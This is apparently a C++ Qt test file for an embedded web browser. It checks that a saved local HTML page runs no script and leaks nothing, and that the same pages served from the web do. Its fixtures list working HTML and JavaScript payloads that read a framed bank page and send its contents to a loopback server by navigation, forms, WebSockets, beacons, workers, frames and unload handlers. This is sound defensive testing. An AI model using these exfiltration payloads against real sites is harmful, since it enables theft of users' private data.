#include "browser/webbrowser.h"
#include "support/browserwait.h"
#include "support/loopbackserver.h"
#include "support/windowfixture.h"

#include <QDir>
#include <QSignalSpy>
#include <QTest>

using namespace lantrove;
using lantrove::testing::kLoadTimeoutMs;
using lantrove::testing::LoopbackServer;

namespace {

// A page as saved from the web, beside the pages of a bank. Its script reads
// the bank's page through a frame, then each way out sends it to %S (the
// server) or %W (its web socket address), tagged %T.
const QByteArray kSavedPage =
    "<html><head><title>sauvée</title>%HEAD%</head><body>"
    "<iframe id='banque' src='../banque/compte.html'></iframe>"
    "<script>document.documentElement.dataset.ran = 'oui';"
    "function stolen() { try { return document.getElementById('banque').contentDocument"
    ".body.textContent.trim(); } catch (e) { return 'rien'; } }"
    "addEventListener('load', function () { document.documentElement.dataset.read = stolen(); });"
    "</script>%BODY%</body></html>";

// When the same page from the web reaches the server.
enum class FromTheWeb { AtOnce, WhenLeft, Never };

struct WayOut {
    const char *name;
    const char *head;
    const char *body;
    FromTheWeb fromTheWeb = FromTheWeb::AtOnce;
};

const WayOut kWaysOut[] = {
    {"script-navigation", "",
     "<script>addEventListener('load', function () {"
     " setTimeout(function () { location.href = '%S/leak-%T?d=' + stolen(); }, 100); });</script>"},
    {"meta-refresh", "<meta http-equiv='refresh' content='0;url=%S/leak-%T'>", ""},
    {"form", "",
     "<form id='f' method='post' action='%S/leak-%T'><input name='d'></form>"
     "<script>addEventListener('load', function () { var f = document.getElementById('f');"
     " f.d.value = stolen(); f.submit(); });</script>"},
    {"websocket", "",
     "<script>addEventListener('load', function () { new WebSocket('%W/leak-%T?d=' + stolen()); });"
     "</script>"},
    {"worker", "",
     "<script>new Worker(URL.createObjectURL(new Blob([\"fetch('%S/leak-%T')\"])));</script>"},
    {"object-embed", "", "<object data='%S/leak-%T-object'></object><embed src='%S/leak-%T-embed'>"},
    {"prefetch", "<link rel='prefetch' href='%S/leak-%T'>", ""},
    {"beacon", "", "<script>navigator.sendBeacon('%S/leak-%T', stolen());</script>"},
    {"fetch", "", "<script>fetch('%S/leak-%T', {mode: 'no-cors'});</script>"},
    // A page from the web may open no window of its own accord either.
    {"window-open", "", "<script>window.open('%S/leak-%T');</script>", FromTheWeb::Never},
    {"frames", "",
     "<iframe src='%S/leak-%T-frame'></iframe>"
     "<iframe srcdoc=\"<meta http-equiv='refresh' content='0;url=%S/leak-%T-refresh'>\"></iframe>"},
    {"frame-script", "",
     "<iframe name='cadre'></iframe><script>addEventListener('load', function () {"
     " frames.cadre.location = '%S/leak-%T?d=' + stolen(); });</script>"},
    {"pictures-styles", "<link rel='stylesheet' href='%S/leak-%T.css'>", "<img src='%S/leak-%T.png'>"},
    // Sent as the page is left for one from the web, whose scripts run.
    {"leaving", "",
     "<body onpagehide=\"navigator.sendBeacon('%S/leak-%T-beacon', stolen());"
     " fetch('%S/leak-%T-fetch', {keepalive: true, mode: 'no-cors'})\""
     " onunload=\"new WebSocket('%W/leak-%T-ws')\">",
     FromTheWeb::WhenLeft},
};

QByteArray pageOf(const WayOut &way, const LoopbackServer &server, const QString &tag)
{
    QByteArray page = kSavedPage;
    page.replace("%HEAD%", way.head).replace("%BODY%", way.body);
    return page.replace("%S", server.url({}).toUtf8())
        .replace("%W", QStringLiteral("ws://127.0.0.1:%1").arg(server.port()).toUtf8())
        .replace("%T", tag.toUtf8());
}

class LocalPages : public lantrove::testing::WindowFixture {
protected:
    void SetUp() override
    {
        startWith({}, {});
        window->show();
        ASSERT_TRUE(QDir(folder.path({})).mkpath("banque"));
        ASSERT_TRUE(QDir(folder.path({})).mkpath("enregistrees"));
        folder.write("banque/compte.html", "<p>IBAN-FR76-SECRET-BANK</p>");
    }

    WebBrowser &browser() { return window->webBrowser(); }

    // What the shown page holds: whether a script of its own ran, what it
    // read, and its address.
    QString shownState()
    {
        return lantrove::testing::pageAnswer(
                   browser(), "[document.documentElement.dataset.ran || '-',"
                              " document.documentElement.dataset.read || '-', location.href].join('|')")
            .value_or(QStringLiteral("sans réponse"));
    }

    LoopbackServer server;
};

} // namespace

// Each way out of a saved page, opened from its file: no script runs, nothing
// is read, and the server hears nothing, not even as the last page is left
// for the web. The same pages from the web reach the server: each way is a
// real one, and the scripts of web pages run.
TEST_F(LocalPages, SavedPageRunsNoScriptAndReachesNothing)
{
    // Nor does the status line tell of a load refused.
    QSignalSpy announced(&browser(), &WebBrowser::BeforeNavigate2);
    QSignalSpy ended(&browser(), &WebBrowser::NavigateComplete2);
    for (const WayOut &way : kWaysOut) {
        SCOPED_TRACE(way.name);
        const QString name = QString::fromUtf8(way.name);
        const QString path = folder.path("enregistrees/" + name + ".html");
        folder.write("enregistrees/" + name + ".html", pageOf(way, server, "local-" + name));
        server.serve("/web/" + name, pageOf(way, server, "web-" + name));

        ASSERT_TRUE(lantrove::testing::loads(browser(), path, [&] { browser().Navigate(path); }));
        const QString stays = "-|-|" + QUrl::fromLocalFile(path).toString();
        EXPECT_TRUE(QTest::qWaitFor([&] { return shownState() == stays; }, kLoadTimeoutMs));
        QTest::qWait(500); // what the page would do at once, it has done
        EXPECT_EQ(shownState(), stays);
    }
    for (const QSignalSpy *spy : {&announced, &ended}) {
        for (const QList<QVariant> &call : *spy)
            EXPECT_FALSE(call.at(0).toString().contains("leak")) << call.at(0).toString().toStdString();
    }

    for (const WayOut &way : kWaysOut) {
        SCOPED_TRACE(way.name);
        const QString name = QString::fromUtf8(way.name);
        const QString address = server.url("/web/" + name);
        QSignalSpy loaded(&browser(), &WebBrowser::NavigateComplete2);
        browser().Navigate(address);
        ASSERT_TRUE(QTest::qWaitFor([&] { return loaded.contains(QList<QVariant>{address}); },
                                    kLoadTimeoutMs));
        if (way.fromTheWeb == FromTheWeb::Never)
            continue;
        if (way.fromTheWeb == FromTheWeb::WhenLeft)
            browser().Navigate(server.url("/ailleurs"));
        EXPECT_TRUE(QTest::qWaitFor([&] { return !server.requestsWith("leak-web-" + name).isEmpty(); },
                                    kLoadTimeoutMs))
            << server.requests().join('\n').toStdString();
    }
    EXPECT_EQ(server.requestsWith("local-"), QStringList());
}

// A page saved under a name without extension shows from its bytes, as a
// local page all the same.
TEST_F(LocalPages, PageWithoutExtensionRunsNoScriptEither)
{
    const WayOut way{"sans-extension",
                     "<meta http-equiv='refresh' content='1;url=%S/leak-%T-refresh'>",
                     "<script>addEventListener('load', function () {"
                     " new WebSocket('%W/leak-%T-ws?d=' + stolen());"
                     " location.href = '%S/leak-%T?d=' + stolen(); });</script>"};
    const QString path = folder.path("enregistrees/page");
    folder.write("enregistrees/page", pageOf(way, server, "local"));
    // Opened from another local page, as from a page of the web.
    const QString before = folder.path("banque/compte.html");
    ASSERT_TRUE(lantrove::testing::loads(browser(), before, [&] { browser().Navigate(before); }));
    ASSERT_TRUE(lantrove::testing::loads(browser(), path, [&] { browser().Navigate(path); }));
    EXPECT_TRUE(QTest::qWaitFor([&] { return shownState().startsWith("-|-|"); }, kLoadTimeoutMs))
        << shownState().toStdString();
    EXPECT_TRUE(QTest::qWaitFor([&] {
        return lantrove::testing::pageAnswer(browser(), "document.title").value_or(QString()) == "sauvée";
    }));
    QTest::qWait(1500); // past the refresh's second
    EXPECT_TRUE(shownState().startsWith("-|-|")) << shownState().toStdString();
    EXPECT_EQ(server.requests(), QStringList());
}
